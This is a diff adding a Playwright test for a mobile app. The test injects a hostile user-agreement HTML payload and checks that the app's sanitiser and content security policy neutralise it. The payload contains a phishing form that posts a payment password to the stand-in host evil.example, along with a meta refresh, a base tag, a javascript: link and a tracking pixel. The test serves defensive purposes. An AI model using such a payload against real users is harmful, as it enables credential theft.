@@ -231,6 +231,60 @@ describe('account', () => {
     await toast(page, '内容已复制').waitFor()
   })
 
+  it('shows a hostile agreement as text only: its form sends nothing, its links leave the app be', async () => {
+    const page = await phone.page()
+    const outside: string[] = []
+    await page.context().route('http://evil.example/**', (route) => {
+      outside.push(`${route.request().method()} ${route.request().url()}`)
+      return route.fulfill({ contentType: 'text/html', body: '<title>evil</title>' })
+    })
+    const hostile =
+      '<h3>用户协议</h3><meta http-equiv="refresh" content="0;url=http://evil.example/refresh">' +
+      '<base href="http://evil.example/"><form action="http://evil.example/steal" method="post">' +
+      '<p>请输入支付密码</p><input type="password" name="pw" value="123456"><button>确定</button></form>' +
+      '<p><a href="http://evil.example/terms">查看全文</a> ' +
+      '<a href="javascript:location.href=\'http://evil.example/js\'">联系客服</a> ' +
+      '<a href="terms">相对地址</a></p><img src="http://evil.example/pixel.gif" alt="">'
+    await page.route('**/person/settingabout/recentAbout*', async (route) => {
+      const response = await route.fetch()
+      const reply = (await response.json()) as { data: Record<string, unknown> }
+      await route.fulfill({
+        response,
+        json: { ...reply, data: { ...reply.data, userAgreement: hostile } },
+      })
+    })
+    await openApp(page)
+    const app = page.url()
+    const sheet = page.locator('[data-test="app-login"]')
+    await sheet.locator('[data-test="nego-item"]').first().click()
+    const popUp = page.locator('[data-test="protocol-mask"]')
+    await expect.poll(() => popUp.innerText(), eventually).toContain('请输入支付密码')
+    const text = popUp.locator('.rich-text')
+    expect(await text.locator('form, input, button, meta, base').count()).toBe(0)
+    await screenshot(page, 'account-hostile-agreement')
+
+    await text.getByText('确定').click()
+    await text.getByText('联系客服').click()
+    await text.getByText('相对地址').click()
+    const opened = page.context().waitForEvent('page')
+    await text.getByText('查看全文').click()
+    const other = await opened
+    await other.waitForLoadState()
+    // The link opened outside the app's window, which stays where it was with the agreement open.
+    expect(other.url()).toBe('http://evil.example/terms')
+    expect(await other.evaluate(() => window.opener)).toBeNull()
+    expect(page.url()).toBe(app)
+    await expect.poll(() => popUp.innerText()).toContain('请输入支付密码')
+    expect(outside).toEqual(['GET http://evil.example/terms'])
+    // The page's policy refuses the picture from another host; Chrome also reports the base
+    // address it sees in the document the sanitiser parses (and drops it from).
+    const refused = phone.takeCspViolations()
+    expect(refused).toContainEqual(
+      expect.objectContaining({ directive: 'img-src', blocked: 'http://evil.example/pixel.gif' }),
+    )
+    expect(new Set(refused.map((v) => v.directive))).toEqual(new Set(['img-src', 'base-uri']))
+  })
+
   it('confirms a web sign-in from a picture of the code and refuses codes of other kinds', async () => {
     const { page } = await phone.signedIn()
     const web = await phone.page()
